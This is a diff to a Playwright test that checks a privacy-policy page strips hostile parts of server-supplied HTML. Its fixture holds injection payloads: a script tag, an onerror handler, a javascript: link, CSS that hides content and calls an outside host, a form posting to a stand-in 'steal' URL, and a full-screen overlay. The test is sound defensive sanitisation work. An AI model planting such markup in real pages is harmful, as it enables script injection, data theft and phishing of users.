@@ -141,7 +141,13 @@ test('the shell shows the notice once and dots the tabs when the server pushes c
   await shot(page, 'shell-12-work-badge-only');
 });
 
-test('a policy page shows the server HTML without its scripts', async ({ page }) => {
+test('a policy page shows the server HTML without its scripts, styles or forms', async ({
+  page,
+}) => {
+  const fetched: string[] = [];
+  page.on('request', (r) => {
+    if (r.url().includes('outside.invalid')) fetched.push(r.url());
+  });
   await page.route('**/app/pub/dict/policy/app_privacy', (route) =>
     route.fulfill({
       contentType: 'application/json',
@@ -153,7 +159,10 @@ test('a policy page shows the server HTML without its scripts', async ({ page })
           title: '隐私政策',
           content:
             '<h3>第一条</h3><p>我们重视您的隐私。</p><script>window.hacked = 1</script>' +
-            '<img src="x" onerror="window.hacked = 2"><a href="javascript:window.hacked = 3">链接</a>',
+            '<img src="x" onerror="window.hacked = 2"><a href="javascript:window.hacked = 3">链接</a>' +
+            '<style>.policy-content{display:none}body{background:url(http://outside.invalid/b.png)}</style>' +
+            '<form action="http://outside.invalid/steal"><input name="code"><button>同意</button></form>' +
+            '<p style="position:fixed;inset:0;text-align:right">条款尾</p>',
         },
       }),
     }),
@@ -166,7 +175,15 @@ test('a policy page shows the server HTML without its scripts', async ({ page })
   await expect(content.locator('img')).not.toHaveAttribute('onerror');
   await expect(content.getByText('链接')).not.toHaveAttribute('href');
   await expect(content.locator('> div')).toHaveCSS('padding', '15px');
+  for (const tag of ['style', 'form', 'input', 'button']) {
+    await expect(content.locator('> div').locator(tag)).toHaveCount(0);
+  }
+  // A paragraph keeps its alignment and nothing else of its style.
+  const last = content.getByText('条款尾');
+  await expect(last).toHaveCSS('text-align', 'right');
+  await expect(last).toHaveCSS('position', 'static');
   expect(await page.evaluate(() => (window as { hacked?: number }).hacked)).toBeUndefined();
   await page.waitForTimeout(300);
+  expect(fetched).toEqual([]);
   await shot(page, 'shell-13-policy-sanitised');
 });
